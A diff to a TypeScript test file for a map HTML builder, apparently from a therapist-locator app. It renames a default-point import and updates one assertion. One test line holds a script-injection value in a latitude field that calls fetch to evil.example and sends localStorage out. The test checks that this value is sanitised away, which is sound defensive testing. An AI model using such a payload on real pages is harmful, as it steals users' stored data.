@@ -1,11 +1,11 @@
 import { createHash } from 'node:crypto';
 import { readFileSync } from 'node:fs';
 import { join } from 'node:path';
+import { DEFAULT_THERAPIST_POINT } from '../../data/serviceAreas';
 import { SETTINGS } from '../../settings';
 import { COLORS } from '../../theme';
 import {
   buildHtml,
-  DEFAULT_THERAPIST,
   LEAFLET_CSS_SRI,
   LEAFLET_JS_SRI,
   moveScript,
@@ -81,7 +81,7 @@ describe('points in script text', () => {
     const hostile = { lat: '1});fetch("//evil.example/"+localStorage);({' as unknown as number, lng: NaN };
     const fallbackHtml = buildHtml(hostile, undefined);
     expect(fallbackHtml).not.toContain('evil.example');
-    expect(fallbackHtml).toContain(`var o = ${pointJson(DEFAULT_THERAPIST, DEFAULT_THERAPIST)};`);
+    expect(fallbackHtml).toContain(`var o = ${pointJson(DEFAULT_THERAPIST_POINT, DEFAULT_THERAPIST_POINT)};`);
     expect(fallbackHtml).toContain('var d = {"lat":28.5355,"lng":77.391};');
   });
 });
